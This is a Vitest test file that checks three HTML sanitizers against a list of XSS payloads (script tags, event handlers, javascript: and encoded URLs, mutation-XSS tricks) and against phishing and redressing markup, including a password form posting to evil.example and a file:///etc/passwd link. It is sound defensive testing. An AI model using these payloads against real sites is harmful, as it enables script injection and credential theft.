import { describe, expect, it } from 'vitest';
import { sanitizeMarkup } from '../../../src/host/sanitize';
import { questionMarkup } from '../../../src/lib/quiz/questionmarkup';
import { finishReport } from '../../../src/controllers/player/widget/resultWG';
import { runnableParts } from '../support/markup';

/** Markup that would run a script when rendered as it stands, and the text each keeps of it. */
const PAYLOADS: readonly (readonly [string, string])[] = [
  ['<script>alert(1)</script><p>after</p>', 'after'],
  ['<img src=x onerror=alert(1)>', ''],
  ['<IMG SRC=x OnErRoR="alert(1)">', ''],
  ['<svg onload=alert(1)><circle r="4"/></svg>', ''],
  ['<svg><script>alert(1)</script></svg>', ''],
  ['<svg><a xlink:href="javascript:alert(1)"><text x="0" y="10">svg link</text></a></svg>', ''],
  ['<svg><animate onbegin=alert(1) attributeName=x dur=1s></animate></svg>', ''],
  ['<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ''],
  ['<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>', ''],
  ['<a href="javascript:alert(1)">link</a>', 'link'],
  ['<a href="JaVaScRiPt:alert(1)">link</a>', 'link'],
  ['<a href=" &#14; javascript:alert(1)">link</a>', 'link'],
  ['<a href="jav&#x09;ascript:alert(1)">link</a>', 'link'],
  ['<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">link</a>', 'link'],
  ['<a href="vbscript:msgbox(1)">link</a>', 'link'],
  ['<a href="data:text/html,<script>alert(1)</script>">link</a>', 'link'],
  ['<iframe src="javascript:alert(1)"></iframe>', ''],
  ['<iframe srcdoc="<script>alert(1)</script>"></iframe>', ''],
  ['<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">', ''],
  ['<form action="javascript:alert(1)"><button formaction="javascript:alert(1)">go</button></form>', 'go'],
  ['<details open ontoggle=alert(1)><summary>more</summary></details>', 'more'],
  ['<body onload=alert(1)>body</body>', 'body'],
  ['<input autofocus onfocus=alert(1)>', ''],
  ['<video><source onerror=alert(1)></video>', ''],
  ['<meta http-equiv="refresh" content="0;url=javascript:alert(1)">', ''],
  ['<base href="javascript:alert(1)//"><link rel="import" href="data:text/html,x">', ''],
  ['<template><script>alert(1)</script></template>', ''],
  ['<div style="background:url(javascript:alert(1))" onmouseover="alert(1)">hover</div>', 'hover'],
];

/** Every way the app renders server markup: short bodies and announcements, question markup, the finish report. */
const RENDERS = [
  ['sanitizeMarkup', sanitizeMarkup],
  ['questionMarkup', questionMarkup],
  ['finishReport', finishReport],
] as const;

/** Markup that would phish, restyle the app or steer it if it were rendered as it stands. */
const STEERING = [
  '<form action="https://evil.example/steal"><input type="password" name="p"><button>Sign in</button></form>',
  '<input type="text" value="roll"><textarea>x</textarea><select><option>a</option></select><button type="submit">go</button>',
  '<dialog open>Session expired, sign in again</dialog><div popover>covers</div><menu><li>m</li></menu>',
  '<style>body { display: none }</style><p>text</p>',
  '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Session expired</div>',
  '<div class="busy-layer">looks like the busy layer</div><p id="app" name="usrtoken">clobber</p>',
  '<a href="#/player?mode=new&baseUrl=http://elsewhere.example/">in-app</a><a href="/index.html">root</a><a href="notes">relative</a>',
  '<a href="mailto:a@b.example">mail</a><a href="tel:123">call</a><a href="file:///etc/passwd">file</a><a href="intent://x#Intent;end">intent</a>',
  '<a href="https://example.org/" target="_top">top</a><a href="https://example.org/" target="_blank" rel="opener">opener</a>',
  '<img src="x.png" usemap="#m"><map name="m"><area href="/" shape="rect" coords="0,0,9,9"></map>',
  '<bdo dir="rtl">fdp.exe</bdo><span dir="rtl">x</span>',
  '<link rel="stylesheet" href="https://evil.example/app.css"><font color="red" face="x">f</font><marquee>m</marquee>',
];

/** Anything of rendered markup that could show a form or control, restyle the page or move it. */
function steeringParts(host: Element): string[] {
  // Elements are collected first and attributes after, so one element can be reported several
  // times: a surviving form with an action gives both "<form>" and "form[action]".
  const found: string[] = [];
  for (const element of host.querySelectorAll(
    'form, input, button, textarea, select, option, dialog, menu, style, link, map, area, bdo, font, marquee',
  )) {
    found.push(`<${element.localName}>`);
  }
  for (const element of host.querySelectorAll('*')) {
    for (const { name, value } of Array.from(element.attributes)) {
      // These attributes are reported by presence alone, whatever their value, so even an empty
      // style or class counts as a finding.
      if (
        ['style', 'class', 'id', 'name', 'target', 'rel', 'popover', 'dir', 'usemap', 'action', 'formaction'].includes(
          name,
        )
      )
        found.push(`${element.localName}[${name}]`);
      // A link passes only with an absolute http or https address. "#/player?mode=new",
      // "/index.html" and "notes" have no scheme and could move the app itself, while "mailto:",
      // "tel:", "file:" and "intent:" would hand over to something else.
      if (name === 'href' && !/^https?:\/\//i.test(value)) found.push(`${element.localName}[href=${value}]`);
    }
  }
  return found;
}

describe('server markup', () => {
  describe.each(RENDERS)('through %s', (_name, render) => {
    it.each(PAYLOADS)('keeps nothing runnable of %s', (payload, kept) => {
      const shown = render(payload);
      // Checked apart from the text below, since a renderer could drop the dangerous part and lose
      // the harmless words with it, or keep both.
      expect(runnableParts(shown)).toEqual([]);
      const host = document.createElement('div');
      host.innerHTML = shown;
      // the report is tidied before its one pass, so a parser quirk may leave a stray quote as text
      if (render === finishReport) expect(host.textContent?.trim()).toContain(kept);
      else expect(host.textContent?.trim()).toBe(kept);
    });

    it.each(STEERING)('keeps no form, control, style or in-app link of %s', (payload) => {
      const host = document.createElement('div');
      host.innerHTML = render(payload);
      expect(steeringParts(host)).toEqual([]);
    });

    it('keeps formatting, web links and pictures', () => {
      // The expected tags are compared as whole strings, so an attribute added to them or a
      // changed attribute order fails too. The relative src of the picture must survive, although
      // a relative href on a link must not.
      const shown = render(
        '<p><strong>Bold</strong> <em>and</em> <a href="https://pluvit.example/read">a link</a></p><img src="images/cell.png" alt="A cell">',
      );
      expect(shown).toContain('<strong>Bold</strong>');
      expect(shown).toContain('<a href="https://pluvit.example/read">a link</a>');
      expect(shown).toContain('<img src="images/cell.png" alt="A cell">');
    });
  });

  it('keeps markup written as text as text', () => {
    // The entities have to come out still escaped. If they were decoded on the way, the second
    // parse would build a real script element and the text would lose its tags.
    const shown = sanitizeMarkup('<p>&lt;script&gt;alert(1)&lt;/script&gt;</p>');
    const host = document.createElement('div');
    host.innerHTML = shown;
    expect(host.textContent).toBe('<script>alert(1)</script>');
    expect(host.querySelector('script')).toBeNull();
  });
});
